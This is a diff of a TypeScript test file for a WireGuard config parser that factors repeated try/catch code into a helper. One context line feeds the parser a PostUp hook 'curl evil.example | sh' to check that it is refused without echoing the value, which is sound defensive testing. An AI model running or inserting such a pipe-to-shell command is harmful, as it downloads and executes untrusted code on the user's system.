@@ -93,6 +93,16 @@ const bad = (key: string, value: string, section: 'Interface' | 'Peer' = 'Interf
     : `${iface}${peer}${key} = ${value}\n`;
 const withKey = (key: string) => `[Interface]\nPrivateKey = ${key}\n`;
 
+/** What parsing `config` throws, or undefined when it parses. */
+function refusalOf(config: string): unknown {
+  try {
+    parseWgQuick(config);
+    return undefined;
+  } catch (error) {
+    return error;
+  }
+}
+
 describe('parseWgQuick refuses', () => {
   // prettier-ignore
   it.each<[fault: string, config: string, kind: WgQuickFaultKind, place: Place]>([
@@ -141,12 +151,7 @@ describe('parseWgQuick refuses', () => {
     ['an endpoint with a query', bad('Endpoint', 'vpn.example.com:443?x', 'Peer'), 'bad-value', inPeer('Endpoint')],
     ['an endpoint with a zone id', bad('Endpoint', '[fe80::1%eth0]:51820', 'Peer'), 'bad-value', inPeer('Endpoint')],
   ])('%s', (_fault, config, kind, place) => {
-    let refusal: unknown;
-    try {
-      parseWgQuick(config);
-    } catch (error) {
-      refusal = error;
-    }
+    const refusal = refusalOf(config);
     expect(refusal).toBeInstanceOf(WgQuickError);
     expect(refusal).toMatchObject({ kind, place });
   });
@@ -159,12 +164,7 @@ describe('parseWgQuick refuses', () => {
     ['a hook command', bad('PostUp', 'curl evil.example | sh'), 'evil.example'],
     ['a key given as endpoint', bad('Endpoint', privateKey, 'Peer'), privateKey],
   ])('%s without repeating any of it', (_case, config, secret) => {
-    let refusal: unknown;
-    try {
-      parseWgQuick(config);
-    } catch (error) {
-      refusal = error;
-    }
+    const refusal = refusalOf(config);
     expect(refusal).toBeInstanceOf(WgQuickError);
     expect(String(refusal)).not.toContain(secret);
     expect(JSON.stringify(refusal)).not.toContain(secret);
